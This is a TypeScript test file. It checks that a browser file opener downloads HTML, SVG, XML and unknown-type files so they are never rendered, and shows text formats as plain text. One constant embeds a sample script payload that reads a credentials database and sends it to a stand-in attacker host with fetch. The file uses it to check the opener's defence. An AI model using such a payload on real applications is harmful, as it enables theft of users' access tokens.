/*
 * Checks how the browser opener hands over files held in a key-value store: in a new tab, as plain
 * text in a tab, or as a download. A fake presenter records each handover, and the tests fetch the
 * recorded address to inspect the type and contents that a browser would receive. Files are seeded
 * first, then resolved to an address, then opened with a MIME type.
 */
import { afterEach, describe, expect, it } from 'vitest';

import { fallbackKeyOf } from './fallback-file-key';
import { BrowserFileOpener, FilePresenter } from './file-opener.browser';
import { fileOpenerContract } from './file-opener.contract';
import { MemoryKeyValueStore } from './key-value-store.memory';

/** Records how each file was handed over. */
const handed: { how: 'tab' | 'download'; address: string; fileName?: string }[] = [];
/**
 * Stands in for the browser's tab and download actions, so the tests see the choice made without
 * anything opening.
 */
const presenter: FilePresenter = {
  showInNewTab: (address) => handed.push({ how: 'tab', address }),
  download: (address, fileName) => handed.push({ how: 'download', address, fileName }),
};

/**
 * Seeds the store under the keys that fallbackKeyOf derives, so tests and contract can name files
 * by device path.
 */
async function openerOver(files: Record<string, string | Uint8Array>): Promise<BrowserFileOpener> {
  const store = new MemoryKeyValueStore();
  for (const [path, contents] of Object.entries(files)) await store.set(fallbackKeyOf(path), contents);
  return new BrowserFileOpener(store, presenter);
}

afterEach(() => {
  // Empties the array in place, because the presenter above keeps pushing to this same array.
  handed.length = 0;
});

fileOpenerContract('BrowserFileOpener', openerOver);

/** A synced file that, shown as a document of the app's origin, would send the Dropbox token away. */
const STEAL_TOKEN =
  "<script>indexedDB.open('mirrowen-credentials').onsuccess = (e) => fetch('https://evil.example/?' + e)</script>";

describe('BrowserFileOpener', () => {
  it('shows a PDF in a new tab, with its type and bytes', async () => {
    const opener = await openerOver({ 'Mirrowen/docs/manual.pdf': new Uint8Array([37, 80, 68, 70]) });
    await opener.open(await opener.resolve('Mirrowen/docs/manual.pdf'), 'application/pdf');

    expect(handed.map((h) => h.how)).toEqual(['tab']);
    // Fetching the address gives back the blob behind it, which carries both the type and the
    // bytes.
    const blob = await fetch(handed[0].address).then((answer) => answer.blob());
    expect(blob.type).toBe('application/pdf');
    expect(new Uint8Array(await blob.arrayBuffer())).toEqual(new Uint8Array([37, 80, 68, 70]));
  });

  // The rows cover HTML, XHTML, SVG and XML, plus an extension with no known type, which has to be
  // downloaded as well.
  it.each([
    ['notes.html', '<!doctype html>' + STEAL_TOKEN],
    ['notes.htm', STEAL_TOKEN],
    ['notes.xhtml', `<html xmlns="http://www.w3.org/1999/xhtml">${STEAL_TOKEN}</html>`],
    ['cat.svg', `<svg xmlns="http://www.w3.org/2000/svg">${STEAL_TOKEN}</svg>`],
    ['feed.xml', `<?xml-stylesheet type="text/xsl" href="#x"?><x>${STEAL_TOKEN}</x>`],
    ['notes.unknown', STEAL_TOKEN],
  ])('downloads %s, a type that can run script, and never shows it as a document', async (name, attack) => {
    const opener = await openerOver({ ['Mirrowen/' + name]: attack });
    const file = await opener.resolve('Mirrowen/' + name);
    // Takes the type from the opener itself, so the path from file extension to handover is tested
    // as a whole.
    await opener.open(file, await opener.fileType(file));

    expect(handed).toHaveLength(1);
    expect(handed[0]).toMatchObject({ how: 'download', fileName: name });
    const blob = await fetch(handed[0].address).then((answer) => answer.blob());
    // The generic binary type gives the browser no document format to render, while the contents
    // stay unchanged.
    expect(blob.type).toBe('application/octet-stream');
    expect(await blob.text()).toBe(attack);
  });

  // These types are text to read, so they may open in a tab, but under a different type from the
  // one passed in.
  it.each([
    ['notes.md', 'text/markdown'],
    ['table.csv', 'text/csv'],
    ['data.json', 'application/json'],
  ])('shows %s as plain text', async (name, type) => {
    const opener = await openerOver({ ['Mirrowen/' + name]: '<b>x</b>' });
    await opener.open(await opener.resolve('Mirrowen/' + name), type);
    expect(handed.map((h) => h.how)).toEqual(['tab']);
    // As plain text the tags in the sample are displayed literally instead of being parsed as
    // markup.
    expect((await fetch(handed[0].address).then((answer) => answer.blob())).type).toBe('text/plain');
  });
});
